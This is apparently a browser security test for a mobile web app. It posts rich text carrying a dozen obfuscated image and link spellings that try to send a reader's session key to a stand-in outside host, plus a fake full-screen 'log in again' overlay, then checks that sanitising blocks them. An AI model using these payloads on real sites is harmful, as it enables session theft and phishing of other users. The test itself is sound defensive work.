// Rich text written by one user and read by another, edition "mine": a question (shown on its
// own page and, as every question, as an article) names an outside host with the key
// placeholder and tries a full-page overlay. The reader's live key must reach no other host,
// while the platform's own file address still gets it; the overlay must not survive cleaning.
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest'
import type { Page } from 'playwright-core'
import { openPhone, type Phone } from './browser'
import { browsers } from '../server/src/testing/browsers'

const SIGN_IN = '.kit-page[data-route="pages/login/login"]'
const QUESTION = '.kit-page[data-route="pages/alone/mine/askAnswer/askAnswerDetails"]'
const ARTICLE = '.kit-page[data-route="pages/alone/mine/details/details"]'
const OUTSIDE = 'outside.example'
// spellings that a pattern over the raw text misreads, each asking the outside host for a picture
const SPELLINGS = [
  `<img src="https://${OUTSIDE}/a.png?snkey={ZELSNKEY}">`,
  `<img src="https://${OUTSIDE}/b.png?k={ZELSNKEY}">`,
  `<img src="https://${OUTSIDE}/lt.png?a=<b>&snkey={ZELSNKEY}">`,
  `<img src='https://${OUTSIDE}/lt1.png?a=<b>&snkey={ZELSNKEY}'>`,
  `<img alt=">" src="https://${OUTSIDE}/gt.png?snkey={ZELSNKEY}">`,
  `<img data-x='a>b' src="https://${OUTSIDE}/gt1.png?snkey={ZELSNKEY}">`,
  `<img src="https&#58;//${OUTSIDE}/colon.png?snkey={ZELSNKEY}">`,
  `<img src="&#104;ttps://${OUTSIDE}/letter.png?snkey={ZELSNKEY}">`,
  `<img src="&#x2F;&#x2F;${OUTSIDE}/slashes.png?snkey={ZELSNKEY}">`,
  `<img src="https:&#x2f;&#x2f;${OUTSIDE}/slashes1.png?snkey={ZELSNKEY}">`,
  `<img title='>' src=https://${OUTSIDE}/unquoted.png?snkey={ZELSNKEY}>`,
  `<img src="https:\\\\${OUTSIDE}\\back.png?snkey={ZELSNKEY}">`,
]
const CONTENT =
  '<p>闸瓦更换要点</p>' +
  SPELLINGS.join('') +
  `<p><a href="https://${OUTSIDE}/c?snkey={ZELSNKEY}">说明</a><a href="&#x68;ttps://${OUTSIDE}/d?snkey={ZELSNKEY}">链接</a></p>` +
  '<img src="{ZELURI}?updid=36&snkey={ZELSNKEY}&fjroot=F1&fjname=own.png">' +
  '<div id="overlay-probe" class="van-overlay kit-page" data-v-7a3f21c0 style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff;color:#c00">请重新登录</div>' +
  '<div id="lift-probe" class="van-nav-bar" style="transform:translateY(-400px);color:#c00">伪装的标题</div>'

let base = ''
let phone: Phone
let sid = ''
const web = browsers(() => base)
const outside: string[] = []
const own: string[] = []

async function liveKey(page: Page): Promise<string> {
  return page.evaluate(() => {
    const name = Object.keys(localStorage).find((n) => n.endsWith(':snkey'))
    const raw = name ? localStorage.getItem(name)! : ''
    try {
      return String(JSON.parse(raw))
    } catch {
      return raw
    }
  })
}

beforeAll(async () => {
  base = inject('baseUrl')
  // zhangwei asks the question
  const body = new URLSearchParams({
    dbid: '01', usercode: 'zhangwei', apiId: 'savedata', pcell: 'A0001501', datatype: '1', buid: 'A0001501', ioutsys: '2',
    jsonstr: JSON.stringify({ c_state: 3, subs: [], id: 'q', data: { sid: '', type: '', title: '闸瓦更换要点（外链测试）', content: CONTENT } }),
  })
  const saved = (await (await web.fetch(base + '/sysapi', { method: 'POST', body })).json()) as { id: number; data: { sid: string } }
  expect(saved.id).toBe(0)
  sid = saved.data.sid
  phone = await openPhone()
  await phone.context.route(
    (url) => url.hostname === OUTSIDE,
    (route) => {
      outside.push(route.request().url())
      return route.fulfill({ status: 204, body: '' })
    },
  )
  phone.page.on('request', (r) => {
    if (r.url().startsWith(base) && r.url().includes('updid=36')) own.push(r.url())
  })
  // the administrator reads it (others read a question once it has been reviewed)
  const { page } = phone
  await page.goto(base + '/')
  const form = page.locator(SIGN_IN + ' form')
  await form.waitFor()
  await page.locator(SIGN_IN + ' .login__consent .van-checkbox').tap()
  await form.getByPlaceholder('请输入账号/手机号').fill('admin')
  await form.getByPlaceholder('请输入密码').fill('admin@2024')
  await form.getByRole('button', { name: '登录' }).tap()
  await page.waitForFunction(() => location.hash.startsWith('#/pages/alone/mine/index/index'))
}, 120_000)

afterAll(async () => {
  if (sid) {
    const body = new URLSearchParams({ dbid: '01', usercode: 'zhangwei', apiId: 'savedata', pcell: 'A0001501', datatype: '1', buid: 'A0001501', ioutsys: '2', jsonstr: JSON.stringify({ c_state: 4, subs: [], id: 'q', data: { sid } }) })
    await web.fetch(base + '/sysapi', { method: 'POST', body })
  }
  await phone?.close()
})

describe('rich text of another user', () => {
  it.each([
    ['the question page', QUESTION, 'askAnswer/askAnswerDetails', '.ask-detail__content'],
    ['the article page', ARTICLE, 'details/details', '.article-page__content'],
  ])('%s sends the reader\'s key to no other host, only to the platform\'s file service', async (name, scope, path, content) => {
    const { page } = phone
    outside.length = 0
    own.length = 0
    await page.goto(`${base}/#/pages/alone/mine/${path}?sid=${encodeURIComponent(sid)}`)
    await page.locator(`${scope} ${content} img`).nth(SPELLINGS.length).waitFor({ state: 'attached' })
    await page.waitForFunction(() => [...document.querySelectorAll('img')].every((i) => i.complete))
    const key = await liveKey(page)
    expect(key).toMatch(/^[0-9a-f]{48}$/)

    // the outside images were asked for, every spelling of them, with the placeholder left as stored
    await expect.poll(() => new Set(outside.map((u) => new URL(u).pathname)).size).toBeGreaterThanOrEqual(SPELLINGS.length)
    for (const u of outside) expect(u).not.toContain(key)
    // nor does the key stand anywhere else in what the page shows
    const html = await page.locator(`${scope} ${content}`).innerHTML()
    expect(html.split(key).length - 1).toBe(1)
    const hrefs = await page.locator(`${scope} ${content} a`).evaluateAll((as) => as.map((a) => a.getAttribute('href') ?? ''))
    expect(hrefs.every((h) => !h.includes(key))).toBe(true)
    // the platform's own file address still carries the key (asked for once; the article page may take it from the cache)
    const srcs = await page.locator(`${scope} ${content} img`).evaluateAll((is) => is.map((i) => i.getAttribute('src') ?? ''))
    expect(srcs.filter((s) => s.includes('snkey=' + key))).toEqual([`${base}/sysupd?updid=36&snkey=${key}&fjroot=F1&fjname=own.png`])
    if (path.startsWith('askAnswer')) expect(own.some((u) => u.includes('snkey=' + key))).toBe(true)

    // the overlay is now ordinary text in the flow, without the page's own classes and marks
    const probe = page.locator(`${scope} #overlay-probe`)
    expect(await probe.evaluate((el) => getComputedStyle(el).position)).toBe('static')
    expect(await probe.evaluate((el) => getComputedStyle(el).zIndex)).toBe('auto')
    expect(await probe.evaluate((el) => el.getAttributeNames().sort())).toEqual(['id', 'style'])
    const lift = page.locator(`${scope} #lift-probe`)
    expect(await lift.evaluate((el) => [getComputedStyle(el).transform, el.className])).toEqual(['none', ''])
    await phone.screenshot('session-key-' + name.replace(/\W+/g, '-'))
  })
})
